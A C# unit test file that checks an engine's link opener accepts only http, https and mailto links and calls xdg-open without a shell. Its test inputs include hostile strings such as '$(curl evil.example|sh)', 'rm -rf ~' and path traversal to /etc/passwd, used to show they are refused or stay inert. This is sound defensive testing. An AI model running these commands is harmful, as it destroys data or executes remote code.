/*
 * Tests which links Application.OpenLink hands on and what it does with the rest. A recording
 * opener takes the place of the real one for each test, so nothing is opened and the received
 * links can be compared. Dispose resets Application, because the opener is static. The last test
 * looks only at the start info for the desktop opener and launches no process.
 */
using Lumera.Engine.Tests.Storage;

namespace Lumera.Engine.Tests.Platform;

[Collection("Engine statics")]
public sealed class OpenLinkTests : IDisposable
{
    private readonly RecordingLinkOpener _opener = new();

    public OpenLinkTests() => Application.LinkOpener = _opener;

    public void Dispose() => Application.Reset();

    /// <summary>
    /// Accepted are http, https and mailto, in any letter case. Characters with a meaning in a
    /// shell and percent escapes are no reason to refuse or rewrite a link.
    /// </summary>
    [Theory]
    [InlineData("https://example.com/salon?colour=pink&size=2#top")]
    [InlineData("http://example.com")]
    [InlineData("HTTPS://EXAMPLE.COM/Salon")]
    [InlineData("mailto:hello@example.com?subject=Hi%20there")]
    [InlineData("https://example.com/a;b|c&d$(reboot)`id`'q'*?")]
    [InlineData("https://example.com/%2e%2e/%2e%2e/etc/passwd")]
    public void Allowed_links_reach_the_opener_untouched_as_one_argument(string url)
    {
        Assert.True(Application.OpenLink(url));
        // Same compares references, so even an equal but rebuilt string would fail.
        Assert.Same(url, Assert.Single(_opener.Received));
    }

    /// <summary>
    /// The rows cover other schemes, paths and names without a scheme, blank or null input, web
    /// links with no host or too few slashes, and links holding a space or line break.
    /// </summary>
    [Theory]
    [InlineData("file:///etc/passwd")]
    [InlineData("FILE:///etc/passwd")]
    [InlineData("javascript:alert(1)")]
    [InlineData("ftp://example.com/file")]
    [InlineData("data:text/html,<script>alert(1)</script>")]
    [InlineData("smb://host/share")]
    [InlineData("/home/ana/page.html")]
    [InlineData("relative/page.html")]
    [InlineData("example.com")]
    [InlineData("")]
    [InlineData("   ")]
    [InlineData(null)]
    [InlineData("https://")]
    [InlineData("http:example.com")]
    [InlineData("https:/example.com")]
    [InlineData("https://example.com/with space")]
    [InlineData("https://example.com/\n--new-window")]
    [InlineData("file:///tmp/x;rm -rf ~")]
    [InlineData("sh://$(rm -rf ~)|`reboot`")]
    [InlineData("javascript:$(curl evil.example|sh)")]
    public void Other_links_are_refused_logged_and_never_reach_the_opener(string? url)
    {
        using var log = new LogCapture("Refused to open the link");

        Assert.False(Application.OpenLink(url));
        Assert.Empty(_opener.Received);
        // The link is logged in quotes with a line break written as an escape, so one refusal
        // stays one line. Null is logged like an empty link.
        var line = Assert.Single(log.Lines, l => l.Message.Contains($"\"{Printable(url)}\""));
        Assert.Equal(LogLevel.Warning, line.Level);
    }

    [Fact]
    public void An_opener_that_fails_makes_OpenLink_return_false()
    {
        Application.LinkOpener = new RecordingLinkOpener(result: false);
        Assert.False(Application.OpenLink("https://example.com"));
    }

    [Fact]
    public void The_desktop_opener_runs_xdg_open_directly_with_the_link_as_its_only_argument()
    {
        const string url = "https://example.com/a;b|c&d$(reboot)";
        var info = XdgLinkOpener.StartInfoFor(url);

        Assert.Equal("xdg-open", info.FileName);
        Assert.False(info.UseShellExecute);
        // A single list entry holds the whole link, so the characters ; | & and $ in it can't
        // split it into further arguments. Arguments must stay empty, since a process can't start
        // with both set.
        Assert.Equal([url], info.ArgumentList);
        Assert.Equal("", info.Arguments);
    }

    private static string Printable(string? url) => (url ?? "").Replace("\n", "\\u000a");
}
